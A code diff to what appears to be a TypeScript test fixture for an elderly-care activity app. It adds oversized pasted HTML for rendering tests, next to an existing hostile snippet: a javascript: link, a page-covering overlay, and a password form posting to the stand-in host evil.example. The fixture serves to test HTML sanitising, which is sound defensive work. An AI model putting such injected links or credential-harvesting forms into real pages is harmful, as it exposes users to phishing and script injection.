@@ -114,6 +114,13 @@ const DAY = 24 * HOUR;
 /** Whole hours, so the times read well. */
 const at = (now: number, days: number, hour: number) => chinaAt(now, days, hour);
 
+/** Text pasted into the editor from a dark web page and a wide spreadsheet: the app must show it all. */
+const pasted = `<p style="color:#ffffff">白色的字：请家属提前十分钟到场。</p>
+<div style="display:flex">${Array.from({ length: 100 }, (_, i) => `<div>第${i + 1}项</div>`).join('')}</div>
+<table style="width:20000px"><tr>${Array.from({ length: 200 }, (_, i) => `<td>第${i + 1}列</td>`).join('')}</tr></table>
+<video width="5000" height="3000"></video>
+<marquee>走马灯：报名请找护理员</marquee>`;
+
 function description(kind: number, guideUrl: string, pictureUrl: string): string {
   const common = `<p>欢迎各位长者和家属踊跃参加，<strong>名额有限</strong>，先到先得。</p>`;
   // One activity carries the hostile snippet; the others rotate through the harmless texts.
@@ -146,7 +153,8 @@ function description(kind: number, guideUrl: string, pictureUrl: string): string
 <p><a href="javascript:window.__hacked=true">点此领取礼品</a></p>
 <style>body{background:red !important}</style>
 <div style="position:fixed;inset:0;background:rgba(255,0,0,.5);z-index:99999">覆盖层</div>
-<form action="https://evil.example/"><input name="pwd" placeholder="输入密码"><button>提交</button></form>`;
+<form action="https://evil.example/"><input name="pwd" placeholder="输入密码"><button>提交</button></form>
+${pasted}`;
   }
 }
 
